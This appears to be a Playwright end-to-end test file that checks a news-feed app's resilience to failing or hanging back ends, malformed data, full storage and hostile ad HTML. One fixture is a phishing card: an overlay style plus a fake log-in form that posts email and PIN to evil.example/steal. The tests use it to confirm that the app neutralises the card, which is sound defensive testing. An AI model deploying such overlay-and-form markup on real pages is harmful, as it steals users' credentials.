import { APIRequestContext, BrowserContext, Page } from '@playwright/test';
import { DAY, stockholmTime } from '../../sample-backend/core/stockholm-time';
import { backendNow, expect, test } from '../support/test';
import { Backend, useBackend, visiblePage, watchConsole } from '../support/backend';
import { savedRows } from '../support/device-db';

// A back end that fails, hangs, answers garbage or hostile HTML, and a reader who must still see
// the feed, stay in the app and be counted once. Each row: what the back end does, what the
// reader must see.
const backend = useBackend({ specialAds: false });

const feed = (page: Page) => visiblePage(page).and(page.locator('app-home-feed'));
const cards = (page: Page) => feed(page).locator('.feedItem .scale');
const article = (page: Page) => visiblePage(page).and(page.locator('app-news-detail'));

/**
 * The time fields are texts from the largest unit to the smallest, so comparing them as strings
 * also orders them in time. A deleted value of 0 marks a row that is not withdrawn.
 */
interface Row {
  id: number;
  content: string;
  deleted: number;
  template: number;
  updated: string;
  timestart: string;
  timestop: string;
}

interface Road {
  page: Page;
  context: BrowserContext;
  request: APIRequestContext;
}

/** The rows a first synchronisation receives, as the sample back end sends them. */
async function fullFeed(request: APIRequestContext): Promise<Row[]> {
  // Sent by the test itself and not by the page. The empty updated value asks for everything
  // instead of the changes since some moment.
  return (await request.get(`${backend.base}/api/feedWithNews?lang=&did=x&app_id=35&newsoptout=&updated=&v=2`)).json();
}

/**
 * A card row that began `secondsAgo` seconds before `now` (the back end's clock), in the back
 * end's Stockholm time texts: newer than every sample card, so it is among the first on screen.
 */
function newCardRow(id: number, content: string, secondsAgo: number, now: number): Row {
  const started = stockholmTime(now - secondsAgo * 1000);
  return { id, content, deleted: 0, template: 19, updated: started, timestart: started, timestop: stockholmTime(now + 7 * DAY) };
}

/** A normal first start that leaves the whole feed saved on the device. */
async function firstStart(page: Page): Promise<void> {
  await page.goto('/');
  await expect(cards(page).first()).toBeVisible();
  const sampleRows = (await backend.feedState()).rows.length;
  // The first card can be visible before storing is done. Without this wait a restart could find a
  // partly filled cache and fail for the wrong reason.
  await expect.poll(() => savedRows(page), { timeout: 15_000 }).toBeGreaterThanOrEqual(sampleRows);
}

async function statsKeys(): Promise<string[]> {
  const reply = await fetch(`${backend.base}/__test/stats`);
  const { uploads } = (await reply.json()) as { uploads: { keys: string[] }[] };
  // Duplicates are kept on purpose: a key that was uploaded twice appears twice, which the
  // counting cases rely on.
  return uploads.flatMap((upload) => upload.keys);
}

/**
 * A second start after the first, with the back end doing `fail`: the stored cards show without
 * waiting for the back end, well inside the app's 15-second read timeout (a quiet start shows
 * them in under a second).
 */
function offlineSecondStart(fail: (road: Road, backend: Backend) => Promise<void>) {
  return async (road: Road) => {
    const { page } = road;
    await firstStart(page);
    await fail(road, backend);
    await page.reload();
    await expect(cards(page).first()).toBeVisible({ timeout: 8000 });
    expect(await cards(page).count()).toBeGreaterThan(3);
  };
}

/**
 * Before the app runs: writes to the feed table through the device's database are logged as
 * "w" in `window.feedWrites`, beside a probe task (logged as "p"), so the log shows where the main
 * thread was free while the rows were stored.
 */
function logFeedWrites(): void {
  const w = window as unknown as { feedWrites: string; emulatedDevice?: { stores: Record<string, unknown> } };
  type Connection = { execute(sql: string, params?: unknown[]): Promise<unknown> };
  type Database = { open(name: string): Promise<Connection> };
  w.feedWrites = '';
  // A probe that the page runs whenever its main thread is free: a task queued behind whatever is
  // running, as a reader's tap is.
  const probe = (): void => {
    w.feedWrites += 'p';
    setTimeout(probe, 0);
  };
  setTimeout(probe, 0);
  let handle: { stores: Record<string, unknown> } | undefined;
  Object.defineProperty(window, 'emulatedDevice', {
    configurable: true,
    get: () => handle,
    set(value: { stores: Record<string, unknown> }) {
      handle = value;
      let sql: Database | undefined;
      Object.defineProperty(value.stores, 'sql', {
        configurable: true,
        enumerable: true,
        get: () => sql,
        set(db: Database) {
          sql = db;
          const open = db.open.bind(db);
          db.open = async (name) => {
            const connection = await open(name);
            const execute = connection.execute.bind(connection);
            connection.execute = (statement, params) => {
              if (/\binto\s+feed\b/i.test(statement)) w.feedWrites += 'w';
              return execute(statement, params);
            };
            return connection;
          };
        },
      });
    },
  });
}

// The card the attack drew a fake log-in with: a style that covers the whole app, a form that
// posts a PIN to another host, a link blown up over every other card, and a plain outside link.
const PHISHING_CARD =
  '<style>.inlogg{position:fixed;inset:0;z-index:2147483647;background:#fff;display:block}</style>' +
  '<div class="ad" data-id="990001" data-url=""><div class="body">' +
  '<div class="inlogg"><h2>Logga in igen</h2><form method="post" action="https://evil.example/steal">' +
  '<input name="email" placeholder="E-post"><input type="password" name="pin" placeholder="PIN"><button>Logga in</button></form></div>' +
  '<span class="link" data-id="990001" data-url="https://evil.example/tap" ' +
  'style="position:absolute;display:block;left:-4000px;top:-4000px;width:9000px;height:9000px"></span>' +
  '</div></div>';

/** An advertisement with an outside link, shown right under the phishing card. */
const OUTSIDE_LINK_CARD =
  '<div class="ad" data-id="990002" data-url=""><div class="top_left"><h2>Vårrea hos Norrvalla Sport</h2></div>' +
  '<span class="link" data-id="990002" data-url="https://example.org/varrea" style="display:block;padding:40px">Till erbjudandet</span>' +
  '<p style="font-size:40px">Läs mer på <a id="plain" href="https://example.org/kampanj">vår sida</a>.</p></div>';

/** A first start whose feed carries the two cards above as its newest. */
async function startWithHostileCards({ page, context, request }: Road): Promise<string[]> {
  const outside: string[] = [];
  await context.route(/^https:\/\/(evil\.example|example\.org)\//, (route) => {
    outside.push(`${route.request().method()} ${route.request().url()}`);
    return route.abort();
  });
  const rows = await fullFeed(request);
  const now = await backendNow();
  const hostile = newCardRow(990001, PHISHING_CARD, 2, now);
  const linkCard = newCardRow(990002, OUTSIDE_LINK_CARD, 3, now);
  await backend.scenario({ path: '/api/feedWithNews', body: JSON.stringify([hostile, linkCard, ...rows]), times: 1 });
  await page.goto('/');
  await expect(feed(page).locator('.ad[data-id="990001"]')).toBeAttached();
  return outside;
}

// `clock`: the row's data depends on the time of day, so it runs again at the fixed times too.
const MATRIX: { behaviour: string; reader: string; clock?: boolean; road: (road: Road) => Promise<void> }[] = [
  {
    behaviour: 'a second start with the connection refused',
    reader: 'sees the cached cards within the usual time',
    road: offlineSecondStart(async ({ context }) => {
      await context.route(/^http:\/\/localhost:\d+\/api\//, (route) => route.abort('connectionrefused'));
    }),
  },
  {
    behaviour: 'a second start with every request answering 500',
    reader: 'sees the cached cards within the usual time',
    road: offlineSecondStart(async (_road, b) => b.scenario({ path: '/api/*', status: 500 })),
  },
  {
    behaviour: 'a second start with every request answering broken JSON',
    reader: 'sees the cached cards within the usual time',
    road: offlineSecondStart(async (_road, b) => b.scenario({ path: '/api/*', body: '[{"id": 4001, "content": ' })),
  },
  {
    behaviour: 'a second start where no request is ever answered',
    reader: 'sees the cached cards within the usual time',
    road: offlineSecondStart(async (_road, b) => b.scenario({ path: '/api/*', delayMs: 600_000 })),
  },
  {
    behaviour: 'a row whose updated is "soon"',
    reader: 'still gets new cards on the next synchronisation',
    clock: true,
    road: async ({ page, request }) => {
      const rows = await fullFeed(request);
      const poisoned = { ...rows.find((r) => r.deleted === 0)!, updated: 'soon' };
      await backend.scenario({ path: '/api/feedWithNews', body: JSON.stringify(rows.map((r) => (r.id === poisoned.id ? poisoned : r))), times: 1 });
      await firstStart(page);

      const { newest_updated } = await backend.advanceFeed();
      await backend.markNow();
      await page.evaluate(() => window.emulatedDevice!.lifecycle.resume());
      const sync = await backend.waitFor('/api/feedWithNews');
      const asked = sync.query.find(([key]) => key === 'updated')?.[1] ?? '';
      expect(asked).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
      expect(asked < newest_updated).toBe(true);
      await expect(cards(page).filter({ hasText: 'Nytt:' }).first()).toBeVisible();
    },
  },
  {
    behaviour: 'a first synchronisation of 5,000 rows',
    reader: 'can be answered between the parts they are stored in, and every row is kept',
    road: async ({ page }) => {
      await fetch(`${backend.base}/__test/feed/grow`, { method: 'POST', body: JSON.stringify({ count: 5000 - (await backend.feedState()).rows.length }) });
      await page.addInitScript(logFeedWrites);
      await page.goto('/');
      await expect(cards(page).first()).toBeVisible({ timeout: 30_000 });
      await expect.poll(() => savedRows(page), { timeout: 30_000 }).toBe(5000);
      const log = await page.evaluate(() => (window as unknown as { feedWrites: string }).feedWrites);
      // The writes in runs with probes answered between them: the parts the rows were stored in
      // (a quiet machine stores 5,000 rows in three or more).
      const parts = log.replace(/^p+|p+$/g, '').split(/p+/);
      expect(log).toContain('w');
      expect(parts.length, `feed writes (w) and answered probes (p): ${log.replace(/(.)\1+/g, (run, c) => `${c}×${run.length} `)}`).toBeGreaterThanOrEqual(2);
    },
  },
  {
    behaviour: 'an article whose HTML is a number',
    reader: 'sees no crash, and a second opening shows the article',
    road: async ({ page }) => {
      const problems = watchConsole(page);
      await page.goto('/');
      const body = cards(page).locator('.news .body').first();
      await expect(body).toBeVisible();
      const id = await body.evaluate((el) => el.parentElement!.getAttribute('data-id'));
      await backend.scenario({ path: `/api/adforapp/${id}`, body: JSON.stringify({ id: Number(id), customer_id: -1, generated_full: 4711 }), times: 1 });

      await body.click();
      await expect(page).toHaveURL(new RegExp(`/news/${id}$`));
      await expect(article(page).getByText('Dela den här nyheten')).toBeVisible();
      await page.waitForTimeout(500);
      await page.locator('.back_button').click();
      await expect(page).toHaveURL(/\/home-feed$/);

      await cards(page).locator(`.news[data-id="${id}"] .body`).click();
      await expect(article(page).locator('ion-content > div > .scale')).not.toHaveText('');
      expect(problems.filter((p) => !/Failed to load resource/.test(p))).toEqual([]);
    },
  },
  {
    behaviour: 'a card whose style and form draw a fake log-in over the app',
    reader: 'keeps the toolbar on top, and nothing typed can be posted anywhere',
    road: async (road) => {
      const { page } = road;
      const outside = await startWithHostileCards(road);
      const phishing = feed(page).locator('.ad[data-id="990001"]');
      await expect(phishing.locator('form, input[type="password"]')).toHaveCount(0);

      // The overlay stays inside its card: the toolbar and the card under it are what a tap meets.
      const toolbar = page.locator('header.app_header');
      const onTop = await toolbar.evaluate((bar) => {
        const box = bar.getBoundingClientRect();
        const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
        return !!hit && bar.contains(hit) === true;
      });
      expect(onTop).toBe(true);
      await feed(page).locator('.ad[data-id="990002"] .top_left').click();
      await expect(page).toHaveURL(/\/ad\/990002$/);

      // Enter in the field that is left submits nothing.
      await page.goBack();
      await phishing.locator('input[name="email"]').fill('anna@example.se');
      await phishing.locator('input[name="email"]').press('Enter');
      await page.waitForTimeout(500);
      expect(outside).toEqual([]);
    },
  },
  {
    behaviour: 'a plain outside link in a card',
    reader: 'stays in the app when tapping it',
    road: async (road) => {
      const { page } = road;
      const outside = await startWithHostileCards(road);
      await feed(page).locator('#plain').click();
      // The page went to the phone's browser (a window of its own here); the app's own page stayed.
      await expect.poll(() => outside).toContain('GET https://example.org/kampanj');
      await expect(page).toHaveURL(/\/home-feed$/);
      await expect(feed(page).locator('#plain')).toBeVisible();
    },
  },
  {
    behaviour: 'outside-link taps, then the app is closed',
    reader: 'is counted at the next start',
    road: async (road) => {
      const { page } = road;
      await startWithHostileCards(road);
      const link = feed(page).locator('.ad[data-id="990002"] .link');
      await link.click();
      await link.click();
      // Both taps are stored before the app is closed.
      await expect
        .poll(async () => {
          const stored = await page.evaluate(() => window.emulatedDevice!.stores.keyValue!.get<string[]>('stat'));
          return (stored ?? []).filter((key) => key === 'ad_990002').length;
        })
        .toBe(2);
      await page.reload();
      await expect.poll(statsKeys, { timeout: 15_000 }).toEqual(expect.arrayContaining(['ad_990002']));
      expect((await statsKeys()).filter((key) => key === 'ad_990002')).toHaveLength(2);
    },
  },
  {
    behaviour: 'statistics uploads answered 3 seconds late',
    reader: 'is counted once for each key',
    road: async ({ page }) => {
      await backend.scenario({ path: '/api/stats', delayMs: 3000 });
      await page.goto('/');
      const bodies = cards(page).locator('.news .body');
      await expect(bodies.nth(1)).toBeVisible();
      const ids = await bodies.evaluateAll((els) => els.slice(0, 2).map((el) => el.parentElement!.getAttribute('data-id')));
      for (const id of ids) {
        await feed(page).locator(`.news[data-id="${id}"] .body`).click();
        await expect(page).toHaveURL(new RegExp(`/news/${id}$`));
        await page.locator('.back_button').click();
        await expect(page).toHaveURL(/\/home-feed$/);
      }
      const expected = ['app_start', ...ids.map((id) => `news_${id}`)];
      await expect.poll(statsKeys, { timeout: 15_000 }).toEqual(expect.arrayContaining(expected));
      await page.waitForTimeout(4000);
      const keys = await statsKeys();
      for (const key of expected) expect(keys.filter((k) => k === key), key).toHaveLength(1);
    },
  },
  {
    behaviour: 'the web view\'s storage filled up after a first start',
    reader: 'still has a chosen setting stored: the first-screen snapshot makes room',
    road: async ({ page }) => {
      await firstStart(page);
      await expect.poll(() => page.evaluate(() => localStorage.getItem('feedSnapshot') !== null), { timeout: 15_000 }).toBe(true);
      await page.evaluate(fillWebStorage);
      const kept = await page.evaluate(async () => {
        await window.emulatedDevice!.stores.keyValue!.set('weather_city', 3503);
        return { city: await window.emulatedDevice!.stores.keyValue!.get<number>('weather_city'), snapshot: localStorage.getItem('feedSnapshot') };
      });
      expect(kept).toEqual({ city: 3503, snapshot: null });
    },
  },
  {
    behaviour: 'the web view\'s storage full before the very first start',
    reader: 'is registered with a device id all the same, not "null"',
    road: async ({ page }) => {
      await page.addInitScript(fillWebStorage);
      await page.goto('/');
      await expect(cards(page).first()).toBeVisible();
      const registration = await backend.waitFor('/api/device');
      expect((registration.body as { did?: string }).did).toMatch(/^[0-9a-f-]{36}$/);
    },
  },
];

/** Fills the page's localStorage with data that is not the app's until not one more character fits. */
function fillWebStorage(): void {
  let size = 1 << 20;
  for (let n = 0; size >= 1; n++) {
    try {
      localStorage.setItem(`junk_${n}`, 'x'.repeat(size));
    } catch {
      size = Math.floor(size / 2);
    }
  }
}

for (const row of MATRIX) {
  test(`${row.behaviour}: the reader ${row.reader}`, { tag: row.clock ? '@clock' : [] }, async ({ page, context, request }) => {
    await row.road({ page, context, request });
  });
}
